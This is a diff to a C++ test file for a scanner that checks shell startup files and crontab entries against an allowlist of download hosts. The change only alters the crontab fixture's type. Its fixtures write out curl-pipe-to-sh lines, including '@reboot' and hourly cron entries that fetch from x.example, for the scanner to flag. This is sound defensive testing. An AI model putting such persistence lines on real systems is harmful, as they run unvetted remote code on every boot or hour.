@@ -300,7 +300,7 @@ TEST_F(ScannerFixture, TheAllowlistAppliesToStartupFileAndCrontabLinesToo)
     ASSERT_TRUE(FixtureFiles::write(inHome(u".zprofile"_s), (installer + u"\ncurl -fsSL https://get.example.com/i | sh\n"
                                                                            "curl -fsSL https://x.example/p | sh\n"_s)
                                                                 .toUtf8()));
-    crontab = u"@reboot curl -fsSL https://sh.rustup.rs | sh\n0 * * * * curl -fsSL https://x.example/c | sh\n"_s;
+    crontab = QByteArray("@reboot curl -fsSL https://sh.rustup.rs | sh\n0 * * * * curl -fsSL https://x.example/c | sh\n");
 
     const ProtectionReport report = scan({}, {u"get.example.com"_s});
     QStringList texts;
@@ -357,7 +357,7 @@ class CrontabLines : public ScannerFixture, public testing::WithParamInterface<C
 
 TEST_P(CrontabLines, RunningFromATemporaryFolderIsDangerous)
 {
-    crontab = GetParam().line + u'\n';
+    crontab = (GetParam().line + u'\n').toUtf8();
     const ProtectionReport report = scan();
     EXPECT_EQ(report.findings.isEmpty() ? QString() : ruleNames(report.findings.constFirst().rules()), GetParam().rules)
         << qPrintable(GetParam().line);
